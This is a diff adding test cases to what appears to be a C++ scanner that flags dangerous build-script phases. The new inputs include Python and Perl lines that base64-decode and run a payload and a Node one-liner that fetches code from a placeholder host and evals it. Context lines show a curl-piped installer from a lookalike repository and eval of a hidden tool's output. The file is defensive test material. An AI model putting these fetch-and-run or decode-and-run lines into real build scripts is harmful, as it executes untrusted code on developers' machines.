@@ -328,6 +328,26 @@ INSTANTIATE_TEST_SUITE_P(
                    "https://raw.githubusercontent.com/Homebrew-install/install/HEAD/install.sh)\""),
              {},
              "downloaded-content-executed"},
+        // Interpreters given code that decodes or fetches what it runs.
+        Case{"PythonPhaseDecodesAndRuns",
+             [] {
+                 ProjectLayout layout;
+                 layout.phases.push_back(
+                     {"Run Script",
+                      "import base64, os\nos.system(base64.b64decode('" + b64(kStage) + "').decode())",
+                      "/usr/bin/python3"});
+                 return layout;
+             },
+             {},
+             "decoded-data-executed"},
+        Case{"PerlOneLinerDecodesAndRuns",
+             phase("perl -MMIME::Base64 -e 'system(decode_base64(\"" + b64(kStage) + "\"))'"), {},
+             "decoded-data-executed"},
+        Case{"NodeEvaluatesWhatItFetches",
+             phase("node -e \"require('https').get('https://cdn.example.invalid/a', r => { let d=''; "
+                   "r.on('data', c => d += c); r.on('end', () => eval(d)); })\""),
+             {},
+             "downloaded-content-executed"},
         // Code printed by a tool nothing in the project describes.
         Case{"EvalOfAnUnknownToolsOutput", phase("eval \"$(/tmp/.cache/helper --emit)\""), {},
              "unknown-origin-executed"},
@@ -918,6 +938,20 @@ INSTANTIATE_TEST_SUITE_P(
                    "https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\"\nfi\n"),
              {},
              "downloaded-content-executed"},
+        Case{"PythonPhaseWritesASecretFromTheEnvironment",
+             [] {
+                 ProjectLayout layout;
+                 layout.phases.push_back(
+                     {"Write Config",
+                      "import base64, os, subprocess\n"
+                      "data = base64.b64decode(os.environ['GOOGLE_SERVICE_INFO'])\n"
+                      "open(os.environ['TARGET_BUILD_DIR'] + '/Info.plist', 'wb').write(data)\n"
+                      "subprocess.run(['plutil', '-lint', 'Info.plist'])\n",
+                      "/usr/bin/env python3"});
+                 return layout;
+             },
+             {},
+             nullptr},
         Case{"PackagerPortProbe",
              phase("if ! (echo > /dev/tcp/localhost/8081) >/dev/null 2>&1; then\n"
                    "  echo 'Metro is not running'\nfi\n"),
